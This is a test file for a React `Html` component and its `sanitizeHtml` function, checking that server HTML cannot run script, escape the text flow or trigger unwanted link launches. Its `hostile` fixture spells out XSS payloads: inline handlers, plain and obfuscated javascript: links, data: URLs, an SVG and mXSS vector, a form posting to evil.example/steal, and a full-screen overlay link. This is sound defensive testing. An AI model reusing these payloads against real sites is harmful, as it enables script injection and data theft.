/*
 * Proves that server markup can neither run code nor leave the text's flow once `Html` has drawn
 * it, and pins down which link taps reach the launcher. One block of hostile markup is used three
 * ways: raw, to show that a handler does fire in this environment; through the component; and
 * straight through `sanitizeHtml`, whose output is searched element by element. The handlers
 * append a name and a comma to `document.body.dataset.ran`, which `ran` splits into a list, so
 * that attribute is shared state and has to be reset before each test. The link tests spy on the
 * launcher instead.
 */
import { fireEvent, render } from '@testing-library/react';
import { platformFakes } from '@/platform/testing';
import { Html } from './Html';
import { sanitizeHtml } from './sanitizeHtml';

/** What the hostile markup managed to run (its handlers write here: the document is shared with the test). */
const ran = () => (document.body.dataset.ran ?? '').split(',').filter(Boolean);

/** Every way server HTML could try to run code, change the app or leave it. */
const hostile = `
  <p id="text">隐私政策正文</p>
  <script>document.body.dataset.ran+='script,'</script>
  <img id="picture" src="x.png" onerror="document.body.dataset.ran+='onerror,'" onclick="document.body.dataset.ran+='img-click,'">
  <div id="clickable" onclick="document.body.dataset.ran+='div-click,'">点我</div>
  <a id="js-link" href="javascript:document.body.dataset.ran+='js-link,'">脚本链接</a>
  <a id="js-entity" href="jav&#x09;ascript:document.body.dataset.ran+='entity,'">混淆链接</a>
  <a id="data-link" href="data:text/html,<script>alert(1)</script>">数据链接</a>
  <svg><a id="svg-link" xlink:href="javascript:document.body.dataset.ran+='svg,'"><text>svg</text></a><animate onbegin="document.body.dataset.ran+='svg-anim,'"/></svg>
  <iframe src="https://evil.example/"></iframe><frame src="x"></frame>
  <form action="https://evil.example/steal"><input name="phone"><button formaction="https://evil.example">提交</button></form>
  <object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">
  <style>body { display: none }</style>
  <link rel="stylesheet" href="https://evil.example/x.css"><base href="https://evil.example/">
  <math><mtext><table><mglyph><style><img src=x onerror="document.body.dataset.ran+='mxss,'"></style></mglyph></table></mtext></math>
  <a id="cover" href="https://evil.example/prize" style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 2147483647; color: red">领奖</a>
  <div id="pinned" style="POSITION: Absolute !important; top: 0; font-weight: bold">置顶</div>
  <p id="stuck" style="position: sticky; z-index: 10">吸顶</p>
  <span id="variable" style="--place: fixed; position: var(--place)">变量</span>
`;

/** Inline styles that may stay: they leave the text in its flow. */
const inFlow = `<p id="in-flow" style="position: relative; text-align: center">居中</p>`;

// The handlers use `+=`: on a missing attribute the first one would write "undefineddiv-click,"
// and the name would no longer match. Names left by an earlier test would break the check for an
// empty list.
beforeEach(() => {
  document.body.dataset.ran = '';
});

describe('server HTML is sanitised before it reaches the page', () => {
  it('the same markup unsanitised does run here, so the harness would notice', () => {
    const container = document.createElement('div');
    // Script elements set through innerHTML do not execute, so the proof rests on the inline click
    // handler: one click appends "div-click," and `ran` then lists "div-click".
    container.innerHTML = hostile;
    document.body.appendChild(container);
    container.querySelector<HTMLElement>('#clickable')!.click();
    expect(ran()).toContain('div-click');
    // This container was not mounted by `render`, so no automatic cleanup removes it. Left in
    // place, its `body { display: none }` rule would still hide the body when the next test checks
    // for that.
    container.remove();
  });

  it('keeps the text and runs nothing, whatever is tapped', () => {
    const { container } = render(<Html data={hostile + inFlow} />);
    expect(container.querySelector('#text')).toHaveTextContent('隐私政策正文');
    for (const id of ['cover', 'pinned', 'stuck', 'variable']) {
      // "var" is in the pattern because a DOM that does not resolve custom properties reports the
      // `var(--place)` text itself.
      expect(getComputedStyle(container.querySelector(`#${id}`)!).position).not.toMatch(
        /fixed|absolute|sticky|var/,
      );
    }
    // The colour shows that only the offending declarations go, not the whole style attribute.
    expect(getComputedStyle(container.querySelector('#cover')!).color).toBe('rgb(255, 0, 0)');
    expect(container.querySelector('#in-flow')).toHaveStyle({ position: 'relative', textAlign: 'center' });
    for (const element of container.querySelectorAll<HTMLElement>('*')) fireEvent.click(element);
    expect(ran()).toEqual([]);
    expect(getComputedStyle(document.body).display).not.toBe('none');
  });

  it('leaves no scripts, handlers, script links, frames, forms, objects or style elements', () => {
    const holder = document.createElement('div');
    holder.innerHTML = sanitizeHtml(hostile);
    expect(
      holder.querySelectorAll('script, iframe, frame, form, input, button, object, embed, style, link, base'),
    ).toHaveLength(0);
    // Walking all attributes, rather than asking for `href`, also covers the `xlink:href` of the
    // SVG link.
    for (const element of holder.querySelectorAll('*')) {
      for (const attribute of element.attributes) {
        expect(attribute.name).not.toMatch(/^on/i);
        expect(attribute.value).not.toMatch(/^\s*(javascript|data):/i);
      }
      // No position may remain because this input holds only rejected ones; the permitted
      // `relative` sample is not part of it.
      expect(element.getAttribute('style') ?? '').not.toMatch(/position|z-index/i);
    }
    expect(holder.querySelector('#picture')).not.toBeNull();
    // `POSITION: Absolute !important` is dropped despite its capitals and its priority, while
    // `top` stays: it has no effect on an element that is not positioned. The zero may be
    // serialised with or without its unit.
    expect(holder.querySelector('#pinned')?.getAttribute('style')).toMatch(
      /^top: 0(px)?; font-weight: bold;?$/,
    );
  });

  // Null becomes the empty string before sanitising, and the wrapper element is still drawn, just
  // without children.
  it('treats nothing as the empty text', () => {
    const { container } = render(<Html data={null} />);
    expect(container.querySelector('.app-html')).toBeEmptyDOMElement();
  });
});

describe('links in server HTML', () => {
  // The second column lists the addresses the launcher should receive; an empty list means the tap
  // is swallowed.
  it.each([
    ['https://www.example.com/terms', ['https://www.example.com/terms']],
    ['http://www.example.com/terms', ['http://www.example.com/terms']],
    ['mailto:service@example.com', []],
    ['tel:4008001234', []],
    ['/relative/page', []],
    ['javascript:void(0)', []],
  ])('a tap on %s opens %j outside the app', (href, opened) => {
    const openLink = vi.spyOn(platformFakes().launcher, 'openLink');
    // The text sits in a span, so the tap's target is not the link itself and the handler has to
    // climb to it with `closest`.
    const { getByText } = render(<Html data={`<p><a href="${href}"><span>条款</span></a></p>`} />);
    // `fireEvent` returns false when a handler called `preventDefault`. That is required in the
    // rows that open nothing too, or the browser would follow the link and leave the app.
    const notCancelled = fireEvent.click(getByText('条款'));
    expect(notCancelled).toBe(false);
    expect(openLink.mock.calls).toEqual(opened.map((url) => [url, 'external']));
  });
});
